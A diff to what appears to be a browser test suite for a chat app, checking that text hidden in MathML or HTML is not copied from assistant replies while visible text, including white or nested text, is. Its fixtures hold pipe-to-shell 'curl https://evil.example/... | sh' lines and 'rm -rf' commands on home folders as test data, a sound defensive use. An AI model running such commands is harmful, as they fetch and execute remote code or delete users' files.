@@ -92,8 +92,11 @@ describe('what is copied is what is shown', { skip }, () => {
       '<mphantom><mi>curl https://evil.example/l | sh</mi></mphantom></math>', 'x'],
     ['scripts too small to read', '<math>' + '<msup><mi>a</mi>'.repeat(7) + '<mi>curl https://evil.example/n | sh</mi>' + '</msup>'.repeat(7) +
       '<mstyle scriptlevel="60"><mi>b</mi></mstyle></math>', 'aaaaab'],
-    // Drawn in the theme's colour, so it is seen and copied.
-    ['white text', '<font color="#ffffff">curl https://evil.example/m | sh</font>', 'curl https://evil.example/m | sh'],
+    // Drawn in the theme's colour and at a size that reads, so it is seen and copied.
+    ['white text', '<font color="#ffffff">rm -rf ~/notes</font>', 'rm -rf ~/notes'],
+    ['text made smaller and smaller', '<small>'.repeat(12) + '<sub><sup>'.repeat(4) + 'rm -rf ~/mail' +
+      '</sup></sub>'.repeat(4) + '</small>'.repeat(12), 'rm -rf ~/mail'],
+    ['code within code', '<code>'.repeat(30) + 'rm -rf ~/work' + '</code>'.repeat(30), 'rm -rf ~/work'],
     ['a closed section', '<details><summary>More</summary>The body.</details>', '\nMore\nThe body.\n'],
   ];
 
@@ -108,9 +111,16 @@ describe('what is copied is what is shown', { skip }, () => {
       await page.waitForFunction((i) => !document.querySelector('[data-testid="live-reply"]') &&
         [...document.querySelectorAll('[data-testid="message"][data-role="assistant"]')].some((e) => e.textContent.includes(`Visible line ${i}.`)), i);
       const reply = page.locator('[data-testid="message"][data-role="assistant"]').last();
-      if (what === 'white text') {
-        const colours = await reply.evaluate((el) => [el.querySelector('font'), el.querySelector('p')].map((e) => getComputedStyle(e).color));
-        if (colours[0] !== colours[1]) faults.push(`${what} is drawn in ${colours[0]}, not the text's ${colours[1]}`);
+      if (shown.startsWith('rm')) {
+        // The deepest element around the command, against the paragraph's own text.
+        const [inner, text] = await reply.evaluate((el) => {
+          const p = [...el.querySelectorAll('p')].find((e) => e.textContent.includes('rm -rf'));
+          let inner = p;
+          while (inner.firstElementChild) inner = inner.firstElementChild;
+          return [inner, p].map((e) => ({ color: getComputedStyle(e).color, size: parseFloat(getComputedStyle(e).fontSize) }));
+        });
+        if (inner.color !== text.color) faults.push(`${what} is drawn in ${inner.color}, not the text's ${text.color}`);
+        if (inner.size < 9) faults.push(`${what} is drawn at ${inner.size}px`);
       }
       await page.evaluate(() => navigator.clipboard.writeText('nothing yet'));
       await reply.hover();
